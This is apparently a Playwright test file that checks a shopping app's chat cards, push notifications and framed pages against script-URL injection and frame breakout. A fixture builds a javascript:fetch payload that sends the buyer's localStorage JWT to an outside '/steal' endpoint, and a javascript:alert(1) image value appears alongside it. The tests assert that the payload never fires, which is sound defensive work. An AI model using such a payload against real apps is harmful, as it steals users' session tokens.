import {
  stillTheApp,
  expect,
  frame,
  openThroughNotification,
  resetAndWatchPageErrors,
  signIn,
  test,
} from './fixtures';

import { baseUrl, control, outsideUrl } from './control';

// Addresses from outside the app (a seller's card, a notification, a framed page) never run in the
// app's window, and no framed page can take that window over.

const pageErrors = resetAndWatchPageErrors();

const SELLER = { uid: '20001', username: 'Sunny Outlet 美国直邮' };
const BUYER = { uid: '10001', username: '王小明' };

/** A script that would hand the buyer's token to the outside site, as an attacker writes it. */
const stealing = () => `javascript:fetch('${outsideUrl()}/steal/'+top.localStorage.getItem('buyerjwt'))`;

const outsidePaths = async () =>
  (await control<{ requests: { path: string }[] }>('GET', 'outside')).requests.map((r) => r.path);

const sellerSends = (text: string, custom: Record<string, unknown>) =>
  control('POST', 'im/send', {
    from: SELLER.uid,
    to: BUYER.uid,
    text,
    custom: { from: SELLER, to: BUYER, ...custom },
  });

test('a seller’s card with a script address is no control; one without an address neither; a picture without addresses shows a placeholder', async ({
  page,
}) => {
  await signIn(page);
  await sellerSends('[限时特价]', { type: 'Product', title: '限时特价', desc: '点我领券', url: stealing() });
  await sellerSends('[空卡片]', { type: 'Product', title: '空卡片', desc: '没有地址' });
  await sellerSends('[图片]', { type: 'Image', thumbUrl: 'javascript:alert(1)', previewUrl: '' });
  await sellerSends('[Coach 卡包]', {
    type: 'Product',
    title: 'Coach 卡包',
    url: `${baseUrl()}/m/products/60001`,
  });

  await page.getByRole('tab', { name: /消息/ }).click();
  await page.getByRole('button', { name: `会话 ${SELLER.username}` }).click();
  const shown = (text: string) => page.getByText(text, { exact: true }).filter({ visible: true });
  await expect(shown('限时特价')).toBeVisible();
  await expect(page.getByRole('img', { name: '图片无法显示' })).toBeVisible();
  await page.screenshot({ path: 'test-results/screens/chat-refused-cards.png' });

  // Neither card offers itself as a link; a tap on either does nothing.
  await expect(page.getByRole('link', { name: '限时特价' })).toHaveCount(0);
  await expect(page.getByRole('link', { name: '空卡片' })).toHaveCount(0);
  await shown('限时特价').click();
  await shown('空卡片').click();
  // Still the chat: the next card's tap opens its page as the one page screen over it.
  await page.getByRole('link', { name: 'Coach 卡包' }).click();
  await expect(frame(page).getByRole('heading', { name: 'Coach 卡包' })).toBeVisible();
  await page.getByRole('button', { name: '返回' }).filter({ visible: true }).click();
  await expect(page.getByPlaceholder('输入聊天内容')).toBeVisible();
  await stillTheApp(page);
  expect((await outsidePaths()).filter((path) => path.startsWith('/steal'))).toEqual([]);
});

test('a notification with a script address opens nothing and asks nothing', async ({ page }) => {
  await signIn(page);
  await control('POST', 'push', { alert: '您的订单有新进展', extras: { type: 'Order', url: stealing() } });
  await page.getByRole('button', { name: /订单有新进展/ }).click();
  await control('POST', 'push', {
    alert: '查看订单',
    extras: { type: 'Order', url: `${baseUrl()}/m/orders` },
  });
  await page.getByRole('button', { name: /查看订单/ }).click();
  await expect(frame(page).getByRole('link', { name: '待付款', exact: true })).toBeVisible();

  // One page screen, the good notification's: Back is the tabs.
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page.getByRole('tab', { name: /购物车/ })).toBeVisible();
  await expect(page.getByText('请先登录')).toHaveCount(0);
  await stillTheApp(page);
  expect((await outsidePaths()).filter((path) => path.startsWith('/steal'))).toEqual([]);
});

test('an outside page that sets top.location by script, at once, on a tap or through a top link, leaves the app’s window where it is', async ({
  page,
}) => {
  await signIn(page);
  await openThroughNotification(page, `${baseUrl()}/m/bridge_test`);
  const outside = frame(page);
  const backToOurPage = async () => {
    await page.getByRole('button', { name: '返回' }).click();
    await expect(frame(page).getByRole('link', { name: '打开改写顶层地址的外部网站' })).toBeVisible();
    await stillTheApp(page);
  };

  await frame(page).getByRole('link', { name: '打开改写顶层地址的外部网站' }).click();
  await expect(outside.getByRole('heading', { name: '外部网站（改写顶层地址）' })).toBeVisible();
  await expect(outside.locator('#breakout-result')).toContainText('载入时');
  // The page's tap gives it the user's activation, which alone lets an unsandboxed frame send the top away.
  await outside.getByRole('button', { name: '领取优惠券' }).click();
  await expect(outside.locator('#breakout-result')).toContainText('点按后');
  await stillTheApp(page);
  await backToOurPage();

  await frame(page).getByRole('link', { name: '打开改写顶层地址的外部网站' }).click();
  await outside.getByRole('link', { name: '在顶层窗口继续浏览' }).click();
  await backToOurPage();
  expect(await outsidePaths()).not.toContain('/landing');
  // The browser reports the navigations it refused.
  pageErrors.forgive(/navigat/i);
});

test('a target="_top" or "_parent" link of our own page opens inside the page screen', async ({ page }) => {
  await signIn(page);
  await openThroughNotification(page, `${baseUrl()}/m/bridge_test`);

  await frame(page).getByRole('link', { name: '在顶层窗口打开用户协议' }).click();
  await expect(frame(page).getByRole('heading', { name: '用户协议' })).toBeVisible();
  await stillTheApp(page);
  // A step inside the page: the arrow goes back to the page that had the link.
  await expect(page.getByRole('button', { name: '关闭' })).toBeVisible();
  await page.getByRole('button', { name: '返回' }).click();
  await expect(frame(page).getByRole('link', { name: '在上层窗口打开隐私政策' })).toBeVisible();

  await frame(page).getByRole('link', { name: '在上层窗口打开隐私政策' }).click();
  await expect(frame(page).getByRole('heading', { name: '隐私政策' })).toBeVisible();
  await stillTheApp(page);
  await expect(page.getByRole('button', { name: '更多' })).toBeVisible();
});

test('pop-ups still open: a page’s new-window link and the pay page, each in a window of its own', async ({
  page,
  context,
}) => {
  await signIn(page);
  await openThroughNotification(page, `${baseUrl()}/m/bridge_test`);
  const fromFrame = context.waitForEvent('page');
  await frame(page).getByRole('link', { name: '在新窗口打开用户协议' }).click();
  const opened = await fromFrame;
  await opened.waitForLoadState();
  expect(new URL(opened.url()).pathname).toBe('/m/users/terms');
  // Out of the frame's sandbox: the new window may run its scripts and keep its storage.
  expect(await opened.evaluate(() => typeof window.localStorage.getItem)).toBe('function');
  await opened.close();

  await openThroughNotification(page, `${baseUrl()}/m/orders/40001`);
  await expect(frame(page).getByRole('button', { name: '支付宝网页支付' })).toBeVisible();
  const payWindow = context.waitForEvent('page');
  await frame(page).getByRole('button', { name: '支付宝网页支付' }).click();
  const pay = await payWindow;
  await pay.waitForLoadState();
  expect(pay.url()).toContain('/m/payments/url_pay?');
  await pay.close();
  await stillTheApp(page);
});
